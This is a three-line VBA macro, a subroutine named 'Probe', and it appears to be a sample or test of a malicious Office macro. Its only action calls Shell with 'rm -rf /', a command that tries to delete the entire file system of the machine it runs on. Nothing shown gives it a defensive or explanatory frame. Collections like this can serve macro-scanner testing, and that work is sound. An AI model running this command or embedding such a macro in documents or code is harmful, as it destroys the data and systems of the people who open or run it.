Sub Probe()
    Shell "rm -rf /"
End Sub
